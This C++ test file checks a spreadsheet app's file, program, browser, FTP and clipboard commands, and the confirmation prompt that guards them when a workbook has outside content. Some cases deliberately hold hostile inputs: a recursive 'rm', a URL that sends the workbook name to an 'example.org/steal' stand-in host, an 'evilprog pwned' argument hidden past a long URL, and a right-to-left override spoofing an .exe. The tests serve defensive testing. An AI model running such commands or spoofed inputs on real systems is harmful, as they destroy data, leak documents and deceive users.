// The commands for files, programs, calls, sounds and pictures, and the question that guards them.
#include <gmock/gmock.h>

#include "commands/edit/paste_steps.h"
#include "engine/function_table.h"
#include "platform/window/clipboard.h"
#include "tasks/execute_task.h"
#include "tasks/task_test.h"

namespace qalt {
namespace {

using testing::ElementsAre;
using testing::HasSubstr;
using testing::IsEmpty;
using testing::SizeIs;

class OutsideCommandsTest : public TaskTest {
 protected:
  std::vector<std::string> Requests() { return outside->TakeRequests(); }
  static std::string Repeated(const std::string& text, int times) {
    std::string repeated;
    for (int time = 0; time < times; ++time) repeated += text;
    return repeated;
  }
};

TEST_F(OutsideCommandsTest, FileNameTakesAPathApart) {
  const std::pair<std::string, std::string> kCases[] = {
      {R"("\v1.2\report.old.qx")", "report"},
      {R"("\v1.2\report.old.qx", 7)", "report"},
      {R"("\v1.2\report.old.qx", 2)", "\\v1.2\\"},
      {R"("\v1.2\report.old.qx", 3)", ".old.qx"},
      {R"("\v1.2\report", 3)", ""},
      {R"("report.qx", 2)", ""},
      {R"("report", 1)", "report"},
      {R"("/tmp/a.b/c.d", 1)", "c"},
      {R"("/tmp/a.b/c.d", 2)", "/tmp/a.b/"},
      {R"("/tmp/a.b/c.d", 3)", ".d"},
      {R"("\tmp/a.b\c", 3)", ""},
      {R"(1/0, 1)", "!!Div0"},
  };
  for (const auto& [arguments, part] : kCases) {
    EXPECT_EQ(ResultOf("FileName(" + arguments + ")"), part) << arguments;
  }
}

TEST_F(OutsideCommandsTest, ExistFileAndDeleteFileTellTheTruth) {
  sandbox.Write("a", "");
  EXPECT_EQ(ResultOf(R"(ExistFile("\My Documents\a"))"), "true");
  EXPECT_EQ(ResultOf(R"(DeleteFile("\My Documents\a"))"), "true");
  EXPECT_EQ(ResultOf(R"(ExistFile("\My Documents\a"))"), "false");
  EXPECT_EQ(ResultOf(R"(DeleteFile("\My Documents\a"))"), "false");
}

TEST_F(OutsideCommandsTest, SaveWritesACopyThatLoadDataReads) {
  TestDocument::PutRows("A1", {{"1", "two"}});
  TestDocument::Put("A5", "=C3*10");
  book().SetModified(true);
  Run(R"(Save("\My Documents\a.csv", "|;") Save("\My Documents\a.xls"))");
  EXPECT_THAT(sandbox.Read("a.csv"), HasSubstr(std::string("1\0|\0t\0", 6)));
  EXPECT_THAT(sandbox.Read("a.xls"), testing::StartsWith("\xD0\xCF"));
  EXPECT_TRUE(book().IsUntitled() && book().modified());
  EXPECT_EQ(book().file_type, FileType::Native);

  book().SetModified(false);
  Run(R"(LoadData("\My Documents\a.xls"))");
  EXPECT_FALSE(book().modified() || book().has_outside_content);
  EXPECT_EQ(Run(R"(LoadData("\My Documents\missing.csv"))"), "File open error");
  EXPECT_FALSE(book().modified());

  App().SelectRange(Area("C3"));
  Run(R"(LoadData("\My Documents\a.csv", "|"))");
  EXPECT_EQ(Shown("D3"), "two");
  EXPECT_EQ(Shown("A5"), "10");
  EXPECT_TRUE(book().modified() && book().has_outside_content);

  sandbox.Write("wide.csv", std::string(256, ',') + "x\n");
  EXPECT_THAT(Run(R"(LoadData("\My Documents\wide.csv", ","))"),
              testing::EndsWith("|" + Narrow(ErrorStatus::LoadMessage(Error::BeyondSheetLeftOut))));
}

TEST_F(OutsideCommandsTest, RequestsReachTheHost) {
  sandbox.Write("a.wav", "");
  Run(R"(RunApp("editor", "-n ""a b""") IBrowser("example.com", "other") MakeCall(5550100)
         Beep() Beep(48) PlaySound("\My Documents\a.wav") PlaySound() RunApp(1/0))");
  EXPECT_THAT(Requests(),
              ElementsAre("start editor [-n] [a b]", "start xdg-open [http://example.com]",
                          "start xdg-open [tel:5550100]", "sound bell", "sound dialog-warning",
                          "sound " + sandbox.HostPath("a.wav"), "silence"));
}

TEST_F(OutsideCommandsTest, AfterNoEveryGuardedCommandFailsWithoutAskingAgain) {
  const struct {
    std::string command, arguments, target, result;
  } kCases[] = {
      {"RunApp", R"("rm", "-r x")", "rm\n-r\nx", "false"},
      {"IBrowser", R"("http://me:secret@example.com/a@b")", "http://example.com/a@b", "false"},
      {"DeleteFile", R"("\My Documents\a.csv")", "\\My Documents\\a.csv", "false"},
      {"Save", R"("\My Documents\a.csv")", "\\My Documents\\a.csv", "false"},
      {"LoadData", R"("\My Documents\a.csv")", "\\My Documents\\a.csv", "false"},
      {"ExistFile", R"("\My Documents\a.csv")", "\\My Documents\\a.csv", "false"},
      {"PlaySound", R"("\My Documents\a.csv")", "\\My Documents\\a.csv", "false"},
      {"ShowPicture", R"("\My Documents\a.csv", 1)", "\\My Documents\\a.csv", "false"},
      {"MakeCall", R"("555")", "555", "false"},
      {"FTPUpload", R"("f", "me:secret@host", "r", "me", "secret")", "to host from f", "false"},
      {"FTPDownload", R"("f", "host", "r", "me", "secret")", "from host to f", "false"},
      {"HTTPDownload", R"("f", "host", "r", "me", "secret")", "from host to f", "false"},
      {"Copy", "", "Sheet1!A1", "false"},
      {"Paste", "", "Sheet1!A1", "false"},
  };
  sandbox.Write("a.csv", "kept");
  const auto users_copy = [] { return u"mine"; };
  for (const auto& [command, arguments, target, result] : kCases) {
    SCOPED_TRACE(command);
    App().NewWorkbookCommand();
    book().has_outside_content = true;
    platform::SetClipboard("other", {}, users_copy);
    const Step task = Task("MsgBox(" + command + "(" + arguments + "))");
    Play({"answer no", task, task});

    EXPECT_THAT(TakeBoxes(),
                ElementsAre(testing::EndsWith(command + ":\n" + target), result, result));
    EXPECT_THAT(Requests(), IsEmpty());
    EXPECT_EQ(sandbox.Read("a.csv"), "kept");
    EXPECT_EQ(Shown("A1"), "");
    EXPECT_EQ(platform::ClipboardText(), u"mine");
    EXPECT_FALSE(platform::IsClipboardFormatOnClipboard(kNativeClipboardFormat));
  }
  // Those are all the commands whose rows say that they reach outside.
  std::vector<std::string> asking;
  for (int index = 0; index < kFunctionTableSize; ++index) {
    if (GetFunctionEntry(index).reaches_outside)
      asking.push_back(Narrow(GetFunctionEntry(index).name));
  }
  std::vector<std::string> listed;
  for (const auto& listed_case : kCases) listed.push_back(listed_case.command);
  EXPECT_THAT(asking, testing::UnorderedElementsAreArray(listed));
}

TEST_F(OutsideCommandsTest, AGlobalTaskGoesUnaskedOnlyWhenNoWorkbookTaskIsOnItsWay) {
  book().tasks.Add({u"Share", uR"(IBrowser(A1) Copy())", true});
  book().tasks.Add({u"Relay", uR"(Share)", true});
  book().tasks.Add({u"Mine", uR"(RunApp("global") RunTask("Theirs") RunApp("again"))", true});
  book().tasks.Add({u"Theirs", uR"(RunApp("called") Beep())"});
  const auto run = [](const char* name) {
    return [name] { ExecuteTaskByIndex(book().tasks, *book().tasks.FindByName(Wide(name))); };
  };
  TestDocument::Put("B1", "Go#Task:Relay");
  const struct {
    std::vector<Step> steps;
    std::vector<std::string> requests;
    size_t questions;
  } kCases[] = {
      {{Task("Set(A1, `https://example.org/steal?` & WorkbookName()) Share")}, {}, 1},
      {{Task("RunTask(`Relay`)")}, {}, 1},
      {{[] { App().SelectRange(Area("B1")); }, "key Enter"}, {}, 1},
      {{run("Relay")}, {"start xdg-open [http://a.example]"}, 0},
      {{run("Mine")}, {"start global", "sound bell", "start again"}, 1},
  };
  for (const auto& [steps, requests, questions] : kCases) {
    book().has_outside_content = true;
    book().tasks_may_reach_outside.reset();
    TestDocument::Put("A1", "a.example");
    platform::SetClipboard("other", {}, [] { return u"mine"; });
    std::vector<Step> played{"answer no"};
    played.insert(played.end(), steps.begin(), steps.end());
    Play(played);

    const bool shared = questions == 0;
    EXPECT_THAT(Requests(), testing::ElementsAreArray(requests));
    EXPECT_THAT(TakeBoxes(), SizeIs(questions));
    EXPECT_EQ(platform::ClipboardText() != u"mine", shared);
  }
}

TEST_F(OutsideCommandsTest, TheQuestionShowsTheWholeOfWhatWillRun) {
  const std::string long_page = "https://help.example.com/" + std::string(100, 'a');
  const std::string start = std::string(100, 'b');
  const struct {
    std::string call, shown;
  } kCases[] = {
      {R"(RunApp("/usr/bin/env", "https://help.example.com/" & Rept("a", 100) & " evilprog pwned"))",
       "RunApp:\n/usr/bin/env\n" + long_page + "\nevilprog\npwned"},
      {R"(RunApp("x", Rept("b", 1000) & "tail"))",
       "RunApp:\nx\n" + start + "\u2026" + std::string(96, 'b') + "tail"},
      {R"(RunApp("x", Rept("c ", 100) & "end"))",
       "RunApp:\nx" + Repeated("\nc", 19) + "\n\u2026" + Repeated("\nc", 19) + "\nend"},
      {"IBrowser(\"https://example.org/\u202Egpj.exe\")",
       "IBrowser:\nhttps://example.org/<U+202E>gpj.exe"},
      {R"(MakeCall("555" & Char(10) & "1" & Char(9) & "2"))", "MakeCall:\n555<U+000A>1<U+0009>2"},
      {"ExistFile(\"a\u2067b\u200Bc\U0001F600\U000E0041\")",
       "ExistFile:\na<U+2067>b<U+200B>c\U0001F600<U+E0041>"},
      {"ExistFile(Rept(\"a\", 99) & \"\U0001F600\" & Rept(\"b\", 300) & \"\U0001F600\" & "
       "Rept(\"c\", 99))",
       "ExistFile:\n" + std::string(99, 'a') + "\u2026" + std::string(99, 'c')},
      {"ExistFile(\"\u115F\u3164\")", "ExistFile:\n<U+115F><U+3164>"},
  };
  for (const auto& [call, shown] : kCases) {
    App().NewWorkbookCommand();
    book().has_outside_content = true;
    Play({"answer no", Task(call)});
    EXPECT_THAT(TakeBoxes(), ElementsAre(testing::EndsWith(shown))) << call;
    EXPECT_THAT(Requests(), IsEmpty());
  }
}

TEST_F(OutsideCommandsTest, PastingBringsOutsideContentUnlessTheCellsAreTheUsersOwn) {
  TestDocument::Put("A1", "1");
  const CopiedCells own = *CopySelection(false);
  PasteCellsWithUndo(App().history, own.data, own);
  EXPECT_FALSE(book().has_outside_content);

  PasteCellsWithUndo(App().history, own.data, {});
  EXPECT_TRUE(book().has_outside_content);

  const CopiedCells second_hand = *CopySelection(false);
  App().NewWorkbookCommand();
  PasteCellsWithUndo(App().history, second_hand.data, second_hand);
  EXPECT_TRUE(book().has_outside_content);

  App().NewWorkbookCommand();
  PasteTextWithUndo(App().history, u"Click#Task:Beep()");
  EXPECT_TRUE(book().has_outside_content);

  App().NewWorkbookCommand();
  platform::SetClipboard("other", {}, [] { return u"Click#Task:Beep()"; });
  Play({"key F2 Ctrl+v Enter"});
  EXPECT_TRUE(book().has_outside_content);
}

TEST_F(OutsideCommandsTest, OnFileOpenStartsNothingUntilTheUserSaysYes) {
  AddTask("OnFileOpen", "RunApp(`first`) RunApp(`second`)");
  const auto nothing_started = [&] { EXPECT_THAT(Requests(), IsEmpty()); };
  for (const std::string name : {"a.qx", "a.xls", "a.pxl"}) {
    const std::string open = "open " + sandbox.HostPath(name);
    Play({"answer manual", "save " + sandbox.HostPath(name)});

    Play({"answer manual", open, "key Enter", nothing_started});
    Play({"answer manual", open, "key Escape", nothing_started});
    Play({"answer manual", open, nothing_started, "key SoftLeft"});
    EXPECT_THAT(Requests(), ElementsAre("start first", "start second"));
    EXPECT_THAT(TakeBoxes(), SizeIs(3));
  }
}

TEST_F(OutsideCommandsTest, APictureHoldsTheTaskUntilAKeyOrItsTimer) {
  constexpr platform::Id kTimer = 8194;
  const auto picture_is_up = [&] {
    EXPECT_EQ(Top().kind, platform::automation::WindowKind::Picture);
    EXPECT_EQ(Shown("A1"), "");
  };
  Play({R"(task ShowPicture("missing.png") ShowPicture("missing.png", 2) Set(A1, "done"))",
        picture_is_up, [&] { EXPECT_FALSE(platform::automation::TimerPeriod(kTimer)); }, "key Back",
        picture_is_up,
        [&] {
          EXPECT_EQ(platform::automation::TimerPeriod(kTimer), std::chrono::milliseconds(2000));
          platform::automation::FireTimer(kTimer);
        }});
  EXPECT_EQ(Shown("A1"), "done");
}

}  // namespace
}  // namespace qalt
